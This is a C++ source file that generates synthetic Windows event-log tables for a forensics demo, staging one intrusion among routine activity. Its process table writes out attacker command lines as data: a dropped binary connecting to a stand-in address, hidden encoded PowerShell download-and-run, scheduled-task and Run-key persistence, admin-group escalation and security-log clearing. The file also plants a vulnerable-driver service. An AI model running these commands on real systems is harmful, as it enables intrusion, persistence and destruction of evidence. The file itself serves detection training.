/*
 * Fills the demo database with made-up Windows event records that tell one intrusion among
 * ordinary activity: logons, account changes, process starts, services, scheduled tasks, remote
 * desktop and malware detections. Each writer names its columns through a shared helper, sets up a
 * timeline that ends shortly before collection, and takes one time from it per row. Frequent
 * events get machine.rows rows and unusual ones the count from rareRows(). People are found by
 * their fixed place in machine.users, and the intruder's address, workstation and account recur so
 * that the tables can be matched with each other. All writers draw from one random source, so
 * their order affects the data.
 */
#include "demotables.h"
#include "demotasks.h"

namespace demo {

namespace {

// Every event table starts with when the record was written and its event id.
QStringList eventColumns(std::initializer_list<const char *> rest)
{
    // Callers pass only the columns that follow these two, so a row needs two cells more than the
    // names in the call. The 1149 table names four columns and its rows have six cells, beginning
    // with the time and the id.
    QStringList columns = {QStringLiteral("time_created"), QStringLiteral("event_id")};
    for (const char *column : rest)
        columns << QString::fromUtf8(column);
    return columns;
}

// Covers the given number of days up to one minute before collection, so no event falls on or
// after that moment. The count must be the number of times the caller will take, one per row.
DemoTimeline lastDays(DemoMachine &machine, int days, int count)
{
    return DemoTimeline(machine.collectedAt.addDays(-days), machine.collectedAt.addSecs(-60), count, machine.random);
}

// The lower limit 0x10000 keeps random ids clear of 0x3e7, the fixed logon id of the SYSTEM
// account that other rows use. The upper limit is the largest 32-bit int. The digits are lower
// case and not padded.
QString logonId(DemoRandom &random)
{
    return QStringLiteral("0x") + QString::number(random.between(0x10000, 0x7fffffff), 16);
}

// A SID is the machine's part followed by the account's own number, which DemoUser already keeps
// as text.
QString userSid(const DemoUser &user)
{
    return demo::kMachineSid + QLatin1Char('-') + user.rid;
}

// The order of machine.users is a contract: the writers below use places 0, 4, 5, 6 and 7, so the
// list needs at least eight entries, and 7 must remain the intruder's support_tmp account.
// Reordering it would compile but give the roles to other people. The reference points into the
// list and is valid only as long as that entry stays in place.
const DemoUser &mainUser(const DemoMachine &machine)
{
    return machine.users[4];
}

// Each row is one of five kinds of logon, and the kind decides all the cells together, since logon
// type, address, process and package have to fit each other.
void writeLogons(DemoDatabase &db, DemoMachine &machine)
{
    DemoTableWriter table(db, QStringLiteral("Evt_UsrLogon_4624"),
                          eventColumns({"target_user_name", "target_domain_name", "logon_type", "ip_address", "ip_port",
                                        "workstation_name", "logon_process_name", "authentication_package",
                                        "target_logon_id", "process_name"}));
    DemoTimeline timeline = lastDays(machine, 14, machine.rows);
    for (int i = 0; i < machine.rows; ++i) {
        // The limits are cumulative, so in a hundred rolls 40 are service logons, 20 at the
        // console, 25 over the network, 7 anonymous and 8 the intruder's. A roll of 60 still
        // belongs to the console and 61 is the first for the network. Widening one band takes its
        // share from the next.
        const int roll = machine.random.between(1, 100);
        // Taken before the branches, so every row uses up exactly one time whichever kind it turns
        // out to be.
        const QString time = timeline.next();
        if (roll <= 40) {
            // Logon type 5 is a service start. The spaces after "Advapi" are meant, as Windows
            // pads this field in its records; the same goes for "User32 " and "NtLmSsp " below, so
            // a reader has to trim before comparing.
            table.add({time, QStringLiteral("4624"), QStringLiteral("SYSTEM"), QStringLiteral("NT AUTHORITY"),
                       QStringLiteral("5"), QStringLiteral("-"), QStringLiteral("-"), QStringLiteral("-"),
                       QStringLiteral("Advapi  "), QStringLiteral("Negotiate"), QStringLiteral("0x3e7"),
                       QStringLiteral("C:\\Windows\\System32\\services.exe")});
        } else if (roll <= 60) {
            const DemoUser &user = machine.random.chance(80) ? mainUser(machine) : machine.users[5];
            // Unlocking the screen is logon type 7 and signing in at the keyboard type 2. Both
            // happen at the machine itself, hence the loopback address, port 0 and the machine's
            // own name as workstation.
            const bool unlock = machine.random.chance(60);
            table.add({time, QStringLiteral("4624"), user.name, user.domain,
                       unlock ? QStringLiteral("7") : QStringLiteral("2"), QStringLiteral("127.0.0.1"),
                       QStringLiteral("0"), demo::kHostName, QStringLiteral("User32 "), QStringLiteral("Negotiate"),
                       logonId(machine.random), QStringLiteral("C:\\Windows\\System32\\svchost.exe")});
        } else if (roll <= 85) {
            const DemoUser &user = machine.random.chance(50) ? machine.users[6] : mainUser(machine);
            // Type 3 is a network logon, here from an address in the local network. Client ports
            // are drawn from 49152 to 65535, the dynamic range, and a dash marks a field that has
            // no value, as in the real log.
            table.add({time, QStringLiteral("4624"), user.name, user.domain, QStringLiteral("3"),
                       demo::lanAddress(machine.random), QString::number(machine.random.between(49152, 65535)),
                       QStringLiteral("-"), QStringLiteral("Kerberos"), QStringLiteral("Kerberos"),
                       logonId(machine.random), QStringLiteral("-")});
        } else if (roll <= 92) {
            // Anonymous NTLM logons from public addresses are the background noise of an exposed
            // machine. They keep the intruder's address from being the only outside one in the
            // table.
            table.add({time, QStringLiteral("4624"), QStringLiteral("ANONYMOUS LOGON"), QStringLiteral("NT AUTHORITY"),
                       QStringLiteral("3"), demo::publicAddress(machine.random),
                       QString::number(machine.random.between(49152, 65535)), QStringLiteral("-"),
                       QStringLiteral("NtLmSsp "), QStringLiteral("NTLM"), logonId(machine.random),
                       QStringLiteral("-")});
        } else {
            // The intruder's remote desktop sessions, first as the phished user and then as the account made for it.
            const DemoUser &user = machine.random.chance(50) ? machine.users[7] : mainUser(machine);
            // Type 10 is a remote desktop session. The address and the KALI-7 name are repeated in
            // the failed logons, and the address in the remote desktop tables too, so change them
            // everywhere or the story falls apart.
            table.add({time, QStringLiteral("4624"), user.name, user.domain,
                       machine.random.chance(70) ? QStringLiteral("10") : QStringLiteral("3"),
                       QStringLiteral("198.51.100.77"), QString::number(machine.random.between(49152, 65535)),
                       QStringLiteral("KALI-7"), QStringLiteral("User32 "), QStringLiteral("Negotiate"),
                       logonId(machine.random), QStringLiteral("C:\\Windows\\System32\\svchost.exe")});
        }
    }
}

// These are the password guesses that lead up to the intruder's logons: short names tried mostly
// from outside within the last five days.
void writeLogonFailures(DemoDatabase &db, DemoMachine &machine)
{
    DemoTableWriter table(
        db, QStringLiteral("Evt_UsrLogonFailure_4625"),
        eventColumns({"target_user_name", "target_domain_name", "logon_type", "ip_address", "ip_port",
                      "workstation_name", "status", "sub_status", "failure_reason", "authentication_package"}));
    static const char *const kGuesses[] = {"administrator", "Administrator", "admin",    "user", "test",    "guest",
                                           "backup",        "scanner",       "m.keller", "sql",  "support", "rdpuser"};
    DemoTimeline timeline = lastDays(machine, 5, machine.rows);
    for (int i = 0; i < machine.rows; ++i) {
        const QString user = QString::fromUtf8(machine.random.pick(kGuesses));
        // Separates guesses that hit an existing account from the rest, which decides the sub
        // status: 0xc000006a means a wrong password and 0xc0000064 an unknown user. The main
        // status stays 0xc000006d, the general logon failure, in both cases.
        const bool known = user == QLatin1String("m.keller") || user == QLatin1String("Administrator");
        const bool local = machine.random.chance(10);
        // The reason stays as the raw message number %%2313, which Event Viewer would replace with
        // a sentence, so that a reader meets the unresolved form.
        table.add({timeline.next(), QStringLiteral("4625"), user, local ? demo::kDomain : QString(),
                   local ? QStringLiteral("2") : QStringLiteral("3"),
                   local ? QStringLiteral("127.0.0.1")
                         : (machine.random.chance(60) ? QStringLiteral("198.51.100.77")
                                                      : demo::publicAddress(machine.random)),
                   local ? QStringLiteral("0") : QString::number(machine.random.between(49152, 65535)),
                   local ? demo::kHostName : QStringLiteral("KALI-7"), QStringLiteral("0xc000006d"),
                   known ? QStringLiteral("0xc000006a") : QStringLiteral("0xc0000064"), QStringLiteral("%%2313"),
                   QStringLiteral("NTLM")});
    }
}

// Shared by account creation (4720) and deletion (4726), which have the same columns. With
// intruderLast set, the newest row becomes the creation of the intruder's account by the main
// user; without it, each row is routine work by Administrator.
void writeAccountChanges(DemoDatabase &db, DemoMachine &machine, const QString &table, const char *eventId,
                         bool intruderLast)
{
    DemoTableWriter writer(db, table,
                           eventColumns({"subject_user_name", "target_user_name", "target_domain_name", "target_sid",
                                         "subject_domain_name", "subject_logon_id", "privilege_list"}));
    // Kept in a variable because the timeline, the loop limit and the test for the last row must
    // all use the same count.
    const int count = machine.rareRows();
    DemoTimeline timeline = lastDays(machine, 60, count);
    static const char *const kStaff[] = {"j.ortega", "temp.helpdesk", "p.lindqvist", "s.barros",
                                         "scan_svc", "intern01",      "r.haddad"};
    for (int i = 0; i < count; ++i) {
        const QString time = timeline.next();
        // The most recent creation is the intruder's: the support_tmp account.
        const bool intruder = intruderLast && i == count - 1;
        // Read on every pass but used only for the intruder's row, where its name and number tie
        // the record to the logons of the same account.
        const DemoUser &target = machine.users[7];
        // From row 7 on, the row number is added to the picked name, so i = 9 may give
        // "j.ortega9". A longer table thus does not keep repeating the seven bare names.
        const QString name =
            intruder ? target.name
                     : QString::fromUtf8(machine.random.pick(kStaff)) + (i >= 7 ? QString::number(i) : QString());
        // Ordinary accounts get numbers counting up from 1100, so row 3 has 1103 and no two of
        // them share a SID within a table.
        const QString rid = intruder ? target.rid : QString::number(1100 + i);
        // The accounts are local ones, so their domain is the host name. The subject's domain
        // depends on who acts: the main user belongs to the company domain, Administrator to the
        // machine.
        writer.add({time, QString::fromLatin1(eventId),
                    intruder ? mainUser(machine).name : QStringLiteral("Administrator"), name, demo::kHostName,
                    demo::kMachineSid + QLatin1Char('-') + rid, intruder ? demo::kDomain : demo::kHostName,
                    logonId(machine.random), QStringLiteral("-")});
    }
}

// Event 4798 records that somebody listed the groups of a local user. The subject is whoever asked
// and the target whoever was looked up, and since both come from machine.users, one account can be
// both.
void writeGroupEnumerations(DemoDatabase &db, DemoMachine &machine)
{
    DemoTableWriter table(
        db, QStringLiteral("Evt_AccountManagment_4798"),
        eventColumns({"subject_user_name", "subject_domain_name", "target_user_name", "target_domain_name",
                      "target_sid", "caller_process_id", "caller_process_name"}));
    static const char *const kCallers[] = {"C:\\Windows\\System32\\net1.exe", "C:\\Windows\\explorer.exe",
                                           "C:\\Windows\\System32\\mmc.exe", "C:\\Windows\\System32\\svchost.exe",
                                           "C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe"};
    DemoTimeline timeline = lastDays(machine, 7, machine.rows);
    for (int i = 0; i < machine.rows; ++i) {
        const DemoUser &target = machine.random.pick(machine.users);
        const DemoUser &subject = machine.random.chance(70) ? mainUser(machine) : machine.users[0];
        // Windows process ids are multiples of four, so the number is drawn first and then
        // multiplied: 0x100 becomes 0x400, and the largest value is 0x4000 * 4 = 0x10000.
        table.add({timeline.next(), QStringLiteral("4798"), subject.name, subject.domain, target.name, target.domain,
                   userSid(target),
                   QStringLiteral("0x") + QString::number(machine.random.between(0x100, 0x4000) * 4, 16),
                   QString::fromUtf8(machine.random.pick(kCallers))});
    }
}

// Clearing the security log is rare, so the rows are few and spread over 90 days.
void writeClearedLogs(DemoDatabase &db, DemoMachine &machine)
{
    DemoTableWriter table(
        db, QStringLiteral("Evt_Clean_1102"),
        eventColumns({"subject_user_name", "subject_domain_name", "subject_logon_id", "channel", "computer"}));
    const int count = machine.rareRows();
    DemoTimeline timeline = lastDays(machine, 90, count);
    for (int i = 0; i < count; ++i) {
        // Relies on the timeline handing out times in ascending order, which makes the last row
        // the newest. With a count of 1 the only row is the intruder's, and with 0 the loop does
        // not run.
        const bool intruder = i == count - 1;
        table.add({timeline.next(), QStringLiteral("1102"),
                   intruder ? QStringLiteral("support_tmp") : QStringLiteral("Administrator"), demo::kHostName,
                   logonId(machine.random), QStringLiteral("Security"),
                   demo::kHostName + QLatin1Char('.') + demo::kDnsSuffix});
    }
}

void writeNewProcesses(DemoDatabase &db, DemoMachine &machine)
{
    DemoTableWriter table(
        db, QStringLiteral("Evt_NewProcess_4688"),
        eventColumns({"subject_user_name", "subject_domain_name", "new_process_id", "new_process_name", "command_line",
                      "parent_process_name", "token_elevation_type", "mandatory_label"}));
    // A program, its command line and the program that started it. They are picked as one entry
    // because the parent is what makes a launch look normal or odd, such as Word starting cmd.exe.
    struct Launch
    {
        const char *image;
        const char *command;
        const char *parent;
    };
    // Commands typed by the intruder stand beside routine launches, so that a reader has something
    // to tell apart. The Run value, the service path and support_tmp also occur in other tables
    // and should keep the same spelling there. Quotes, switches and long arguments are left as
    // Windows would log them.
    static const Launch kLaunches[] = {
        {"C:\\Windows\\System32\\whoami.exe", "whoami /all", "C:\\Windows\\System32\\cmd.exe"},
        {"C:\\Windows\\System32\\net.exe", "net user /domain", "C:\\Windows\\System32\\cmd.exe"},
        {"C:\\Windows\\System32\\net.exe", "net localgroup administrators support_tmp /add",
         "C:\\Windows\\System32\\cmd.exe"},
        {"C:\\Windows\\System32\\ipconfig.exe", "ipconfig /all", "C:\\Windows\\System32\\cmd.exe"},
        {"C:\\Windows\\System32\\cmd.exe",
         "cmd.exe /c \"C:\\Users\\m.keller\\AppData\\Local\\Temp\\winupd32.exe\" -connect 203.0.113.45:443",
         "C:\\Program Files\\Microsoft Office\\root\\Office16\\WINWORD.EXE"},
        {"C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe",
         "powershell.exe -nop -w hidden -enc "
         "SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIABOAGUAdAAuAFcAZQBiAEMAbABpAGUAbgB0ACkA",
         "C:\\Users\\m.keller\\AppData\\Local\\Temp\\winupd32.exe"},
        {"C:\\Windows\\System32\\schtasks.exe",
         "schtasks /create /tn \"\\Microsoft\\Windows\\Maintenance\\SysCleanup\" /tr \"powershell.exe -nop -w hidden "
         "-enc SQBFAFgA\" /sc daily /st 02:30 /ru SYSTEM",
         "C:\\Windows\\System32\\cmd.exe"},
        {"C:\\Windows\\System32\\reg.exe",
         "reg add HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run /v WinUpd /d "
         "\"C:\\Users\\m.keller\\AppData\\Local\\Temp\\winupd32.exe\" /f",
         "C:\\Windows\\System32\\cmd.exe"},
        {"C:\\Windows\\System32\\rundll32.exe", "rundll32.exe C:\\ProgramData\\cache\\wlms.dll,DllRegisterServer",
         "C:\\Windows\\System32\\svchost.exe"},
        {"C:\\Windows\\System32\\wevtutil.exe", "wevtutil cl Security", "C:\\Windows\\System32\\cmd.exe"},
        {"C:\\Program Files\\Google\\Chrome\\Application\\chrome.exe",
         "\"C:\\Program Files\\Google\\Chrome\\Application\\chrome.exe\" --type=renderer --lang=en-US",
         "C:\\Program Files\\Google\\Chrome\\Application\\chrome.exe"},
        {"C:\\Windows\\System32\\notepad.exe",
         "\"C:\\Windows\\system32\\NOTEPAD.EXE\" C:\\Users\\m.keller\\Desktop\\passwords.txt",
         "C:\\Windows\\explorer.exe"},
        {"C:\\Windows\\System32\\conhost.exe", "\\??\\C:\\Windows\\system32\\conhost.exe 0xffffffff -ForceV1",
         "C:\\Windows\\System32\\cmd.exe"},
        {"C:\\Windows\\System32\\svchost.exe", "C:\\Windows\\system32\\svchost.exe -k UnistackSvcGroup -s CDPUserSvc",
         "C:\\Windows\\System32\\services.exe"},
        {"C:\\Windows\\System32\\backgroundTaskHost.exe",
         "\"C:\\Windows\\system32\\backgroundTaskHost.exe\" -ServerName:BackgroundTaskHost.WebAccountProvider",
         "C:\\Windows\\System32\\svchost.exe"},
        {"C:\\Windows\\System32\\SearchProtocolHost.exe",
         "\"C:\\Windows\\system32\\SearchProtocolHost.exe\" Global\\UsGthrFltPipeMssGthrPipe7",
         "C:\\Windows\\System32\\SearchIndexer.exe"},
    };
    DemoTimeline timeline = lastDays(machine, 3, machine.rows);
    for (int i = 0; i < machine.rows; ++i) {
        const Launch &launch = machine.random.pick(kLaunches);
        // The parent decides whose account the process runs under: anything started by
        // services.exe, svchost.exe or SearchIndexer.exe counts as the system's. The comparison is
        // case-sensitive, so a new entry must spell its parent the same way.
        const bool system = QLatin1String(launch.parent).endsWith(QLatin1String("services.exe"))
                            || QLatin1String(launch.parent).endsWith(QLatin1String("svchost.exe"))
                            || QLatin1String(launch.parent).endsWith(QLatin1String("SearchIndexer.exe"));
        // System rows carry the computer account, whose name ends in a dollar sign, the default
        // token type %%1936 and the system integrity label S-1-16-16384. User rows have the
        // limited token %%1938 and medium integrity, S-1-16-8192. The three must change together
        // to stay believable.
        table.add({timeline.next(), QStringLiteral("4688"),
                   system ? QStringLiteral("WS-FIN-07$") : mainUser(machine).name,
                   system ? demo::kDomain : mainUser(machine).domain,
                   QStringLiteral("0x") + QString::number(machine.random.between(0x40, 0x4000) * 4, 16),
                   QString::fromUtf8(launch.image), QString::fromUtf8(launch.command), QString::fromUtf8(launch.parent),
                   system ? QStringLiteral("%%1936") : QStringLiteral("%%1938"),
                   system ? QStringLiteral("S-1-16-16384") : QStringLiteral("S-1-16-8192")});
    }
}

// Type and start are held in the words that event 7045 uses. The 4697 table needs codes instead
// and gets them by comparing these texts, so their spelling matters.
struct InstalledService
{
    const char *name;
    const char *image;
    const char *type;
    const char *start;
};

// The order of the first two entries matters: they are the intruder's service and driver, and
// writeServiceInstalls fetches them by index. Add new services after them.
const InstalledService kInstalledServices[] = {
    {"WinUpdHelper", "C:\\ProgramData\\winupd\\winupdsvc.exe -service", "user mode service", "auto start"},
    {"RTCore64", "C:\\Windows\\Temp\\rtcore64.sys", "kernel mode driver", "auto start"},
    {"PSEXESVC", "%SystemRoot%\\PSEXESVC.exe", "user mode service", "demand start"},
    {"MozillaMaintenance", "\"C:\\Program Files (x86)\\Mozilla Maintenance Service\\maintenanceservice.exe\"",
     "user mode service", "demand start"},
    {"edgeupdate", "\"C:\\Program Files (x86)\\Microsoft\\EdgeUpdate\\MicrosoftEdgeUpdate.exe\" /svc",
     "user mode service", "auto start"},
    {"VpnAgentSvc", "\"C:\\Program Files (x86)\\NorthGate\\Secure Client\\vpnagent.exe\"", "user mode service",
     "auto start"},
    {"WdNisDrv", "system32\\drivers\\wd\\WdNisDrv.sys", "kernel mode driver", "demand start"},
    {"gupdate", "\"C:\\Program Files (x86)\\Google\\Update\\GoogleUpdate.exe\" /svc", "user mode service",
     "auto start"},
};

// Windows reports a service install in two logs, as 7045 and as 4697, so two tables are written
// with the same number of rows. The inner block ends the first writer's life before the second
// table is opened.
void writeServiceInstalls(DemoDatabase &db, DemoMachine &machine)
{
    const int count = machine.rareRows();
    {
        DemoTableWriter table(
            db, QStringLiteral("Evt_Service_7045"),
            eventColumns({"service_name", "image_path", "service_type", "start_type", "account_name"}));
        DemoTimeline timeline = lastDays(machine, 120, count);
        // For the last two rows the index counts backwards: with 10 rows, i = 8 takes entry 1, the
        // driver, and i = 9 takes entry 0, the service. With a single row, i = 0 takes entry 0, so
        // the index stays within 0 and 1.
        for (int i = 0; i < count; ++i) {
            // The newest installs are the intruder's service and driver.
            const InstalledService &service =
                i >= count - 2 ? kInstalledServices[count - 1 - i] : machine.random.pick(kInstalledServices);
            table.add({timeline.next(), QStringLiteral("7045"), QString::fromUtf8(service.name),
                       QString::fromUtf8(service.image), QString::fromUtf8(service.type),
                       QString::fromUtf8(service.start), QStringLiteral("LocalSystem")});
        }
    }
    // This table has its own timeline and its own draws, so it shares the two closing services
    // with the one above but not their times, nor the older rows.
    DemoTableWriter table(db, QStringLiteral("Evt_Service_4697"),
                          eventColumns({"subject_user_name", "subject_domain_name", "service_name", "service_file_name",
                                        "service_type", "service_start_type", "service_account", "subject_logon_id"}));
    DemoTimeline timeline = lastDays(machine, 120, count);
    for (int i = 0; i < count; ++i) {
        const InstalledService &service =
            i >= count - 2 ? kInstalledServices[count - 1 - i] : machine.random.pick(kInstalledServices);
        // Turns the words into the codes of event 4697: 0x1 for a kernel driver, 0x10 for a
        // service in its own process, 2 for automatic and 3 for demand start. RTCore64 becomes 0x1
        // and 2, PSEXESVC 0x10 and 3.
        const bool driver = QLatin1String(service.type) == QLatin1String("kernel mode driver");
        // Must stay the same condition as the one that picks the service above, or support_tmp
        // would be named as installer on the wrong rows.
        const bool intruder = i >= count - 2;
        table.add(
            {timeline.next(), QStringLiteral("4697"),
             intruder ? QStringLiteral("support_tmp") : QStringLiteral("WS-FIN-07$"),
             intruder ? demo::kHostName : demo::kDomain, QString::fromUtf8(service.name),
             QString::fromUtf8(service.image), driver ? QStringLiteral("0x1") : QStringLiteral("0x10"),
             QLatin1String(service.start) == QLatin1String("auto start") ? QStringLiteral("2") : QStringLiteral("3"),
             QStringLiteral("LocalSystem"), logonId(machine.random)});
    }
}

// Serves both task creation (4698) and deletion (4699), which differ here only in table name and
// event id.
void writeTaskEvents(DemoDatabase &db, DemoMachine &machine, const QString &tableName, const char *eventId)
{
    DemoTableWriter table(
        db, tableName,
        eventColumns({"subject_user_name", "subject_domain_name", "task_name", "task_content", "subject_logon_id"}));
    const std::vector<DemoTask> &tasks = demoTasks();
    const int count = machine.rareRows();
    DemoTimeline timeline = lastDays(machine, 30, count);
    for (int i = 0; i < count; ++i) {
        // Walks the task list in order and starts again at its end, so each task appears before
        // any repeats; with three tasks, row 4 would take index 1. The list must not be empty, as
        // the remainder by zero is undefined.
        const DemoTask &task = tasks[std::size_t(i) % tasks.size()];
        // Taken once, because the same time goes into the row and into the task's XML.
        const QString time = timeline.next();
        // Task XML comes out of the event log with CRLF on some builds and LF on others; keep both.
        const QString lineEnd = i % 3 == 1 ? QStringLiteral("\r\n") : QStringLiteral("\n");
        // A planted task is registered by the main user in a logon session of its own, while the
        // others belong to the computer account and the SYSTEM session 0x3e7. Rows 1, 4, 7 and so
        // on have CRLF line ends in their XML.
        table.add({time, QString::fromLatin1(eventId),
                   task.planted ? mainUser(machine).name : QStringLiteral("WS-FIN-07$"), demo::kDomain, taskPath(task),
                   taskXml(task, time, lineEnd), task.planted ? logonId(machine.random) : QStringLiteral("0x3e7")});
    }
}

// Writes two views of remote desktop use: 1149 names the user, while 1158 knows only the address,
// so the address is what links them.
void writeRdp(DemoDatabase &db, DemoMachine &machine)
{
    {
        DemoTableWriter table(db, QStringLiteral("Evt_RDP_Connection_1149"),
                              eventColumns({"user", "domain", "source_network_address", "computer"}));
        DemoTimeline timeline = lastDays(machine, 10, machine.rows);
        for (int i = 0; i < machine.rows; ++i) {
            // Decided once per row, so that the name, domain and address all belong to the same
            // side. Ordinary sessions come from the local network.
            const bool intruder = machine.random.chance(35);
            table.add({timeline.next(), QStringLiteral("1149"),
                       intruder ? (machine.random.chance(50) ? QStringLiteral("support_tmp") : mainUser(machine).name)
                                : QStringLiteral("a.novak"),
                       intruder ? demo::kHostName : demo::kDomain,
                       intruder ? QStringLiteral("198.51.100.77") : demo::lanAddress(machine.random),
                       demo::kHostName + QLatin1Char('.') + demo::kDnsSuffix});
        }
    }
    DemoTableWriter table(db, QStringLiteral("Evt_RDP_Connection_1158"),
                          eventColumns({"source_ip", "session_id", "computer", "message"}));
    DemoTimeline timeline = lastDays(machine, 10, machine.rows);
    for (int i = 0; i < machine.rows; ++i) {
        // The second chance is drawn only when the first has failed, so its 50 splits what the 40
        // left over between public and local addresses.
        const QString address = machine.random.chance(40)   ? QStringLiteral("198.51.100.77")
                                : machine.random.chance(50) ? demo::publicAddress(machine.random)
                                                            : demo::lanAddress(machine.random);
        // The address appears both in its own cell and inside the message text, so a reader can be
        // checked against either one.
        table.add({timeline.next(), QStringLiteral("1158"), address, QString::number(machine.random.between(2, 6)),
                   demo::kHostName + QLatin1Char('.') + demo::kDnsSuffix,
                   QStringLiteral("Remote Desktop Services accepted a connection from IP address %1.").arg(address)});
    }
}

void writeDetections(DemoDatabase &db, DemoMachine &machine)
{
    DemoTableWriter table(db, QStringLiteral("Evt_Defender1116"),
                          eventColumns({"threat_name", "severity", "category", "path", "detection_user", "process_name",
                                        "action", "detection_source", "product_version"}));
    // The path uses Defender's own notation: a kind before ":_", several resources separated by a
    // semicolon, and "->" for a file inside a container. It is therefore not a plain file path.
    struct Threat
    {
        const char *name;
        const char *severity;
        const char *category;
        const char *path;
        const char *process;
    };
    static const Threat kThreats[] = {
        {"Trojan:Win32/Updrop.A!ml", "Severe", "Trojan",
         "file:_C:\\Users\\m.keller\\AppData\\Local\\Temp\\winupd32.exe",
         "C:\\Program Files\\Microsoft Office\\root\\Office16\\WINWORD.EXE"},
        {"TrojanDownloader:O97M/Macrodrop.B", "Severe", "Trojan Downloader",
         "containerfile:_C:\\Users\\m.keller\\Downloads\\Invoice_0423.docm; "
         "file:_C:\\Users\\m.keller\\Downloads\\Invoice_0423.docm->word/vbaProject.bin",
         "C:\\Windows\\explorer.exe"},
        {"HackTool:Win64/CredDump.C", "High", "Tool", "file:_C:\\ProgramData\\cache\\cd64.exe", "Unknown"},
        {"Behavior:Win32/PShellEnc.A", "Severe", "Suspicious Behavior",
         "behavior:_pid:6812:1187734402; process:_pid:6812,ProcessStart:133548912345678901",
         "C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe"},
        {"VulnerableDriver:WinNT/RtDrv.A", "High", "Vulnerable Driver", "file:_C:\\Windows\\Temp\\rtcore64.sys",
         "C:\\Windows\\System32\\services.exe"},
        {"PUA:Win32/BundleInstall", "Low", "Potentially Unwanted Software",
         "file:_C:\\Users\\a.novak\\Downloads\\free_pdf_setup.exe",
         "C:\\Program Files\\Google\\Chrome\\Application\\chrome.exe"},
    };
    static const char *const kActions[] = {"Quarantine", "Remove", "Allow", "Not Applicable", "Block"};
    static const char *const kSources[] = {"Real-Time Protection", "Downloads and attachments", "Behavior monitoring",
                                           "User"};
    const int count = machine.rareRows();
    DemoTimeline timeline = lastDays(machine, 20, count);
    for (int i = 0; i < count; ++i) {
        // The first six rows take the threats in list order, so with enough rows each is seen once
        // and the story's files are the oldest detections. Any further rows are picked at random.
        const Threat &threat = i < int(std::size(kThreats)) ? kThreats[i] : machine.random.pick(kThreats);
        // The user is derived from the path: one that mentions a.novak is that user's, and all
        // others, including C:\ProgramData and driver paths with no user in them, go to m.keller.
        // Action and source are drawn independently of the threat.
        table.add({timeline.next(), QStringLiteral("1116"), QString::fromUtf8(threat.name),
                   QString::fromUtf8(threat.severity), QString::fromUtf8(threat.category),
                   QString::fromUtf8(threat.path),
                   QString::fromUtf8(threat.path).contains(QLatin1String("a.novak")) ? QStringLiteral("CORP\\a.novak")
                                                                                     : QStringLiteral("CORP\\m.keller"),
                   QString::fromUtf8(threat.process), QString::fromUtf8(machine.random.pick(kActions)),
                   QString::fromUtf8(machine.random.pick(kSources)), QStringLiteral("4.18.24010.12")});
    }
}

} // namespace

void writeEventTables(DemoDatabase &db, DemoMachine &machine)
{
    writeRdp(db, machine);
    writeDetections(db, machine);
    writeLogons(db, machine);
    writeLogonFailures(db, machine);
    // Only creation ends with the intruder's row. Deletion passes false and so never lists
    // support_tmp, which leaves the account standing at the time of collection.
    writeAccountChanges(db, machine, QStringLiteral("Evt_AccountManagment_4720"), "4720", true);
    writeAccountChanges(db, machine, QStringLiteral("Evt_AccountManagment_4726"), "4726", false);
    writeGroupEnumerations(db, machine);
    writeClearedLogs(db, machine);
    writeNewProcesses(db, machine);
    writeServiceInstalls(db, machine);
    writeTaskEvents(db, machine, QStringLiteral("Evt_TaskScheduler_4698"), "4698");
    writeTaskEvents(db, machine, QStringLiteral("Evt_TaskScheduler_4699"), "4699");
}

} // namespace demo
